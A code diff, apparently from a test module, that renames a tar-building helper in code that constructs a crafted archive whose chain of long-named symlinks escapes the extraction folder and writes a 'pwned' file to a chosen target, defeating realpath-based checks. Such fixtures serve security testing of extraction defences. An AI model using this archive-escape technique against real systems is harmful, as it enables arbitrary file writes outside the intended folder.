@@ -14,7 +14,7 @@ CHAIN_FOLDER = "d" * 247
 CHAIN_LINK = "/".join(CHAIN_STEPS) + "/" + "l" * 254
 
 
-def _member(name, kind=tarfile.REGTYPE, linkname="", data=b"", mode=0o644):
+def member(name, kind=tarfile.REGTYPE, linkname="", data=b"", mode=0o644):
     info = tarfile.TarInfo(name)
     info.type, info.linkname, info.mode, info.size = kind, linkname, mode, len(data)
     return info, io.BytesIO(data) if data else None
@@ -34,20 +34,20 @@ def symlink_chain(target_folder, top="plugin"):
     absolute folder, reached by climbing from the extraction folder) and a file `top`/escape/pwned.
     The kernel resolves every step; a realpath-based check sees the escape land inside.
     """
-    members = [_member(top, tarfile.DIRTYPE, mode=0o755)]
+    members = [member(top, tarfile.DIRTYPE, mode=0o755)]
     path = top
     for step in CHAIN_STEPS:
-        members.append(_member(f"{path}/{CHAIN_FOLDER}", tarfile.DIRTYPE, mode=0o755))
-        members.append(_member(f"{path}/{step}", tarfile.SYMTYPE, linkname=CHAIN_FOLDER))
+        members.append(member(f"{path}/{CHAIN_FOLDER}", tarfile.DIRTYPE, mode=0o755))
+        members.append(member(f"{path}/{step}", tarfile.SYMTYPE, linkname=CHAIN_FOLDER))
         path = f"{path}/{CHAIN_FOLDER}"
-    members.append(_member(f"{top}/{CHAIN_LINK}", tarfile.SYMTYPE, linkname="../" * len(CHAIN_STEPS)))
+    members.append(member(f"{top}/{CHAIN_LINK}", tarfile.SYMTYPE, linkname="../" * len(CHAIN_STEPS)))
     # The kernel climbs from `top` (the chain's end resolves there) to "/" for any destination less
     # than 18 folders deep; realpath, which gave up at the long name, climbs from the chain's end
     # and stays inside.
     climb = "../" * (len(CHAIN_STEPS) + 2)
     escape = CHAIN_LINK + "/" + climb + str(target_folder).lstrip("/")
-    members.append(_member(f"{top}/escape", tarfile.SYMTYPE, linkname=escape))
-    members.append(_member(f"{top}/escape/pwned", data=b"written outside\n"))
+    members.append(member(f"{top}/escape", tarfile.SYMTYPE, linkname=escape))
+    members.append(member(f"{top}/escape/pwned", data=b"written outside\n"))
     return tar_of(members)
 
 
